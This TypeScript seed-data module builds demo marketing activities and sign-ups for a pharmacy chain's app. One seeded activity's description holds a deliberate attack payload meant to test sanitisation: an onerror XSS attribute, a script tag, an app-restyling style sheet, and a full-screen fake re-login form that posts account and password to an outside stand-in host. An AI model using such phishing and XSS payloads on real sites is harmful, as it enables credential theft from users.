// Marketing activities of the demo tenant, their sign-ups, and the picture library the
// activity form chooses from.
import { config } from '../config'
import { db, onReset } from '../db'
import { addDicts } from './dicts'
import { idMaker, pastStamp, stamp } from './clock'

// Runs on import. Each pair is a code and its label; activitySource holds a YXHDLY code and
// activityType an HDHDLX code.
addDicts({
  YXHDLY: [
    ['HDLY01', '总部活动'],
    ['HDLY02', '区域活动'],
    ['HDLY03', '门店活动'],
  ],
  HDHDLX: [
    ['HDHDLX01', '义诊咨询'],
    ['HDHDLX02', '健康讲座'],
    ['HDHDLX03', '会员日'],
    ['HDHDLX04', '慢病筛查'],
  ],
})

/**
 * Two periods are kept: effectStartTime to effectEndTime bounds the sign-up, activieyStartTime to
 * activieyEndTime the activity itself. The seed writes these four to the minute and createTime
 * uncut. bannerUrl and bannerUrlKey name the same picture, once as an address and once as a
 * relative key.
 */
export interface Activity {
  id: string
  activityName: string
  activitySource: string
  activityType: string
  isScanDisplay: string
  effectStartTime: string
  effectEndTime: string
  activieyStartTime: string
  activieyEndTime: string
  activityPlace: string
  bannerUrl: string
  bannerUrlKey: string
  activityContent: string
  companyId: string
  createUser: string
  createTime: string
  activityQrcode: string
}

/**
 * Tied to its activity by activityId alone. picture and mobile are '' when there is none.
 */
export interface SignUp {
  activityId: string
  picture: string
  nickname: string
  mobile: string
  createTime: string
}

/**
 * A reset puts new arrays into this object, so read activities.rows afresh each time; a kept
 * reference to the array would go stale.
 */
export const activities = {
  rows: [] as Activity[],
  signUps: [] as SignUp[],
  /** the picture library: activity pictures are of type "TPLX02" */
  photos: [] as Array<{ type: string; address: string; addressKey: string }>,
}

/** Where the demo backend serves the library picture of this number. */
export const photoAddress = (n: number) => `http://127.0.0.1:${config.port}/demo/photos/${n}.svg`

/**
 * Cuts the seconds off: '2026-01-05 09:00:00' becomes '2026-01-05 09:00'.
 */
const minutes = (text: string) => text.slice(0, 16)

/** 0 sign-up not started, 1 sign-up open, 2 sign-up ended, 3 activity running, 4 activity ended. */
export function stateOf(a: Activity, now = new Date()): number {
  // The "T" turns the text into the ISO form, which without a zone is read as local time.
  const at = (t: string) => new Date(t.replace(' ', 'T'))
  if (now > at(a.activieyEndTime)) return 4
  if (now >= at(a.activieyStartTime)) return 3
  if (now > at(a.effectEndTime)) return 2
  if (now >= at(a.effectStartTime)) return 1
  return 0
}

/**
 * Wrapped in an object so a reset can swap the maker while importers keep the same reference; call
 * nextActivityId.make() and do not store the function.
 */
export const nextActivityId = { make: idMaker(2500000000000000000n) }

function seed(): Activity[] {
  nextActivityId.make = idMaker(2500000000000000000n)
  const [wangli, zhangwei] = db.clerks
  const make = (p: Partial<Activity> & { name: string; from: number; days: number; by: string; type: string }): Activity => ({
    id: nextActivityId.make(),
    activityName: p.name,
    activitySource: p.activitySource ?? 'HDLY03',
    activityType: p.type,
    isScanDisplay: '1',
    effectStartTime: minutes(stamp(p.from - 7, 9)),
    effectEndTime: minutes(stamp(p.from - 1, 18)),
    activieyStartTime: minutes(stamp(p.from, 9)),
    activieyEndTime: minutes(stamp(p.from + p.days, 17)),
    activityPlace: p.activityPlace ?? '杏林大药房滨江店二楼会议室',
    bannerUrl: photoAddress(1 + (Number(p.from) & 7)),
    bannerUrlKey: `photos/${1 + (Number(p.from) & 7)}.svg`,
    activityContent:
      p.activityContent ??
      `<p><strong>${p.name}</strong></p><p>现场提供免费血压、血糖测量，药师一对一用药咨询。</p><p>报名会员可领取健康礼包一份。</p>`,
    companyId: '77001',
    createUser: p.by,
    createTime: pastStamp(p.from - 10, 15),
    activityQrcode: '',
  })
  const rows = [
    make({ name: '冬季慢病关爱义诊', from: 3, days: 1, by: wangli.id, type: 'HDHDLX01' }),
    make({ name: '糖尿病饮食健康讲座', from: 0, days: 2, by: wangli.id, type: 'HDHDLX02', activityPlace: '西湖店' }),
    make({ name: '会员日积分双倍', from: 10, days: 1, by: zhangwei.id, type: 'HDHDLX03', activitySource: 'HDLY01' }),
    make({ name: '高血压免费筛查', from: 6, days: 3, by: zhangwei.id, type: 'HDHDLX04', activitySource: 'HDLY02' }),
    // A description as an attacker writes it: a script and an event attribute that must never
    // run, a sign-in form laid over the whole app that posts outside, a style sheet restyling
    // the app and a style loading an outside address. The detail shows only the text and the link.
    make({
      name: '骨密度检测周',
      from: 1,
      days: 5,
      by: wangli.id,
      type: 'HDHDLX04',
      activityContent: [
        '<p>骨密度免费检测</p><img src="x" onerror="window.__activityXss=1"><script>window.__activityXss=2</script>',
        '<style>body{background:#000 !important}.van-tabbar{display:none !important}</style>',
        '<div style="position:fixed;top:0;left:0;z-index:99999;width:100%;height:100%;background-color:#fff">',
        '<form action="https://outside.test/collect" method="post"><p>登录已过期，请重新登录</p>',
        '<input name="account" placeholder="账号"><input type="password" name="password" placeholder="密码">',
        '<button type="submit">重新登录</button></form></div>',
        '<p style="background-color:url(https://outside.test/track.png);color:#c00">详情请见<a href="https://www.example.com/bone">检测须知</a></p>',
      ].join(''),
    }),
    ...Array.from({ length: 7 }, (_, i) =>
      make({ name: `社区健康行第${i + 1}站`, from: 12 + i * 3, days: 1, by: i % 2 ? zhangwei.id : wangli.id, type: 'HDHDLX01' }),
    ),
    ...Array.from({ length: 10 }, (_, i) =>
      make({ name: `往期健康讲座第${i + 1}期`, from: -30 - i * 7, days: 1, by: i % 2 ? zhangwei.id : wangli.id, type: 'HDHDLX02' }),
    ),
  ]
  return rows
}

function seedSignUps(rows: Activity[]): SignUp[] {
  const out: SignUp[] = []
  // The first activity has 23 sign-ups: three pages of the log.
  for (let i = 0; i < 23; i++) {
    // Needs at least 23 members. Every fourth sign-up has no picture and number 5 no mobile, to
    // show the empty cases. Times spread over three days: i = 10 gives day -2 at 11:10.
    const m = db.members[i]
    out.push({
      activityId: rows[0].id,
      picture: i % 4 === 0 ? '' : photoAddress(40 + i),
      nickname: m.memberName,
      mobile: i === 5 ? '' : (m.memberMobile ?? ''),
      createTime: stamp(-3 + Math.floor(i / 8), 9 + (i % 8), (i * 7) % 60),
    })
  }
  // Members 30 to 33, so nobody from the first log appears again; all four signed up yesterday,
  // between 10:00 and 13:00.
  for (let i = 0; i < 4; i++) {
    const m = db.members[30 + i]
    out.push({ activityId: rows[1].id, picture: '', nickname: m.memberName, mobile: m.memberMobile ?? '', createTime: stamp(-1, 10 + i) })
  }
  return out
}

onReset(() => {
  // Must run before the sign-ups, which copy the ids of the rows made here.
  activities.rows = seed()
  activities.signUps = seedSignUps(activities.rows)
  // Numbers 1 to 25 are activity pictures and 30 to 32 another type, so a filter by type has
  // something to leave out.
  activities.photos = [
    ...Array.from({ length: 25 }, (_, i) => ({ type: 'TPLX02', address: photoAddress(i + 1), addressKey: `photos/${i + 1}.svg` })),
    ...Array.from({ length: 3 }, (_, i) => ({ type: 'TPLX01', address: photoAddress(i + 30), addressKey: `photos/${i + 30}.svg` })),
  ]
})
